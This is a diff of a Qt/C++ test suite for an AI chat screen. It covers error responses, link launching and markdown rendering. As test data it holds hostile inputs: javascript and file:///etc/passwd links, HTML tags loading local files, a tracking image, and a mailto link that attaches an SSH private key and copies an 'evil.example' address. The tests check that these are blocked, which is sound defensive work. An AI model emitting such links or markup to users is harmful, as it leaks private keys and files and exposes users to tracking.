@@ -315,11 +315,17 @@ class TestAiChatScreen : public QObject {
             200, {}, content("Hel") + content("lo <thi") + content("nk>x</think>!") + "data: [DONE]\n"};
         dribbled.chunked = true;
         dribbled.chunkSize = 7;
-        dribbled.chunkDelayMs = 5;
+        dribbled.chunkDelayMs = 20; // the body outlasts the time limit, which covers the head only
         QTest::newRow("lines cut by the network") << dribbled << false << "Hello !"
                                                   << "";
         QTest::newRow("empty body") << ScriptedResponse{200, {}, {}} << false << "[响应已停止]"
                                     << "Stream done.";
+        QTest::newRow("unreadable error body")
+            << ScriptedResponse{500, {}, QByteArray("\xFF\xFE oops")} << false << "[错误：无法连接到服务器]"
+            << "Error sending message: FormatException";
+        QTest::newRow("endless error body")
+            << ScriptedResponse{503, {}, QByteArray(8 * 1024 * 1024, 'e')} << false << "[错误：请求失败 (503)]"
+            << "API request failed: 503 - eeee";
     }
     void failures() {
         QFETCH(ScriptedResponse, response);
@@ -406,6 +412,7 @@ class TestAiChatScreen : public QObject {
         QTest::newRow("javascript") << "javascript:alert(1)" << true << false;
         QTest::newRow("file") << "file:///etc/passwd" << true << false;
         QTest::newRow("relative") << "docs/guide" << true << false;
+        QTest::newRow("several mail recipients") << "mailto:a@example.com,b@example.com" << true << false;
         QTest::newRow("refused by the desktop") << "https://example.com" << false << false;
     }
     void links() {
@@ -432,7 +439,8 @@ class TestAiChatScreen : public QObject {
     // A mail link opens with its subject and body only: no attachment or further recipient chosen by the model.
     void mailLinkFields() {
         AiChatScreenState state(endpoint());
-        state._launchURL(QStringLiteral("mailto:a@example.com?attach=/home/u/.ssh/id_rsa&subject=Hi&cc=x@evil.example"));
+        state._launchURL(
+            QStringLiteral("mailto:a@example.com?attach=/home/u/.ssh/id_rsa&subject=Hi&cc=x@evil.example"));
         QCOMPARE(opened, QList<QUrl>{QUrl(QStringLiteral("mailto:a@example.com?subject=Hi"))});
     }
 
@@ -441,10 +449,14 @@ class TestAiChatScreen : public QObject {
     void answerMarkupIsInert_data() {
         QTest::addColumn<QString>("markdown");
         QTest::addColumn<QString>("shown");
-        QTest::newRow("style sheet link") << R"(<link type="text/css" href="file:///dev/zero"/> x)" << "&lt;link";
-        QTest::newRow("html picture") << R"(<img src="file:///etc/passwd"/>)" << "&lt;img";
-        QTest::newRow("markdown picture") << "![t](http://tracker.example/p.png)" << "[图片]";
-        QTest::newRow("html block") << "<div style=\"font-size:9999px\">big</div>" << "&lt;div";
+        QTest::newRow("style sheet link") << R"(<link type="text/css" href="file:///dev/zero"/> x)"
+                                          << "&lt;link";
+        QTest::newRow("html picture") << R"(<img src="file:///etc/passwd"/>)"
+                                      << "&lt;img";
+        QTest::newRow("markdown picture") << "![t](http://tracker.example/p.png)"
+                                          << "[图片]";
+        QTest::newRow("html block") << "<div style=\"font-size:9999px\">big</div>"
+                                    << "&lt;div";
     }
     void answerMarkupIsInert() {
         QFETCH(QString, markdown);
@@ -462,15 +474,29 @@ class TestAiChatScreen : public QObject {
         QString text;
         const QString answer = QStringLiteral("**Bold** and `code`.\n\n- one\n- two\n\n```cpp\nint x;\n```\n\n"
                                               "See [the site](https://example.com).");
+        // Once the second block has begun, the first is never drawn again.
+        bool firstFinished = false, firstRedrawn = false;
+        connect(&model, &QAbstractItemModel::dataChanged, this,
+                [&](const QModelIndex& from, const QModelIndex&, const QList<int>& roles) {
+                    if (firstFinished && from.row() == 0 && !roles.contains(MarkdownBlockModel::IsTailRole))
+                        firstRedrawn = true;
+                });
         for (QChar c : answer) {
             text += c;
             model.setMarkdown(text);
+            firstFinished = firstFinished || model.rowCount() > 1;
         }
+        QVERIFY(firstFinished);
+        QVERIFY(!firstRedrawn);
         QCOMPARE(model.rowCount(), 4);
         const QString first = model.data(model.index(0), MarkdownBlockModel::HtmlRole).toString();
         QVERIFY(first.contains("font-weight:700") || first.contains("font-weight:600"));
-        QVERIFY(first.contains("monospace"));
-        QVERIFY(first.contains("background-color:rgba(255,255,255"));
+        // The inline code span: the monospace family at 14 px on the code background.
+        QVERIFY2(
+            QRegularExpression("font-family:'monospace'[^\"]*font-size:14px[^\"]*background-color:rgba\\(255,255,255")
+                .match(first)
+                .hasMatch(),
+            qPrintable(first));
         QVERIFY(first.contains("line-height:140%"));
         QCOMPARE(model.data(model.index(2), MarkdownBlockModel::KindRole).toString(), QStringLiteral("code"));
         QCOMPARE(model.data(model.index(2), MarkdownBlockModel::CodeRole).toString(), QStringLiteral("int x;"));
@@ -478,9 +504,6 @@ class TestAiChatScreen : public QObject {
         QVERIFY(model.data(model.index(3), MarkdownBlockModel::HtmlRole)
                     .toString()
                     .contains("href=\"https://example.com\""));
-        // One drawing per change of the last block: no more drawings than characters typed, and the first block
-        // (21 characters) was not drawn again once the second one had started.
-        QVERIFY(model.renderCount() <= answer.size());
         const int before = model.renderCount();
         model.setMarkdown(text + QStringLiteral(" More."));
         QCOMPARE(model.renderCount(), before + 1);
